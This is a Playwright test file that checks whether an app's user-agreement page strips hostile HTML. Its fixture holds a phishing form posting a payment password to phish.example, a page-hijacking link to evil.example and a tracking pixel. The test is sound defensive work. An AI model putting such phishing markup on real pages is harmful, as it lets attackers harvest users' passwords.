import { test, expect, type Page } from '@playwright/test'
import { pageOf } from './support'

// An agreement text that tries to take the user elsewhere: a form posting a password away, a link
// that would replace the app's page, a picture from another host. The page asks only for the two
// texts the backend keeps, so the stand-in's user agreement is answered with this text for this
// page alone; the fixed texts other scenarios read stay as they are.

const hostile = [
  '<h2>测试协议</h2>',
  '<p>请先阅读以下条款。</p>',
  '<form action="https://phish.example/collect" method="post"><p>请重新登录</p><input type="password" name="pwd" placeholder="支付密码"><button type="submit">立即登录</button></form>',
  '<p><a href="https://evil.example/take" target="_top">查看详情</a></p>',
  '<p><img src="https://tracker.example/pixel.gif" alt="外部图片"></p>',
  '<p>条款到此为止。</p>',
].join('')

/** The stand-in's answer of the user agreement, with its text replaced. */
async function answerUserAgreementWith(page: Page, content: string): Promise<void> {
  await page.route(/\/app-user-server\/api\/v1\/protocol\/getTypeByProtocol\/USER$/, async (route) => {
    const response = await route.fetch()
    const answer = (await response.json()) as { code: number; data: { content: string } }
    expect(answer.code).toBe(0)
    await route.fulfill({ response, json: { ...answer, data: { ...answer.data, content } } })
  })
}

test('an agreement with a form, an outside link and an outside picture: none works, and the app stays on its page', async ({ page, context }) => {
  await answerUserAgreementWith(page, hostile)
  // Every request to another host is noted and goes nowhere.
  const outside: string[] = []
  const referrers: (string | undefined)[] = []
  await context.route(/^https?:\/\/[^/]*\.example(:\d+)?\//, (route) => {
    outside.push(route.request().url())
    referrers.push(route.request().headers().referer)
    return route.abort()
  })

  await page.goto(`/#/pages/user/setup/agreement?title=${encodeURIComponent('测试协议')}&type=USER`)
  const content = pageOf(page, 'pages/user/setup/agreement').locator('.agreement__content')
  await expect(content.getByText('条款到此为止。')).toBeVisible()
  await expect(content.getByRole('heading', { name: '测试协议' })).toBeVisible()

  // The form goes with its controls and its words; the picture is neither shown nor fetched.
  await expect(content.locator('form, input, button, select, textarea')).toHaveCount(0)
  await expect(content.getByText('请重新登录')).toHaveCount(0)
  await expect(content.locator('img')).toHaveCount(0)
  expect(outside.filter((url) => url.includes('tracker.example'))).toEqual([])

  // The link opens apart from the app, without a handle on it.
  const link = content.getByRole('link', { name: '查看详情' })
  await expect(link).toHaveAttribute('target', '_blank')
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer')

  const url = page.url()
  const historyLength = await page.evaluate(() => history.length)
  const popup = page.waitForEvent('popup')
  await link.tap()
  const opened = await popup
  await expect.poll(() => outside.some((u) => u.startsWith('https://evil.example/take'))).toBe(true)
  // Opened with noreferrer: the other site learns nothing of the app's address either.
  expect(referrers[outside.findIndex((u) => u.startsWith('https://evil.example/take'))]).toBeUndefined()
  await opened.close()

  expect(page.url()).toBe(url)
  expect(await page.evaluate(() => history.length)).toBe(historyLength)
  await expect(content.getByText('条款到此为止。')).toBeVisible()
  expect(outside.filter((url) => !url.startsWith('https://evil.example/take'))).toEqual([])
})
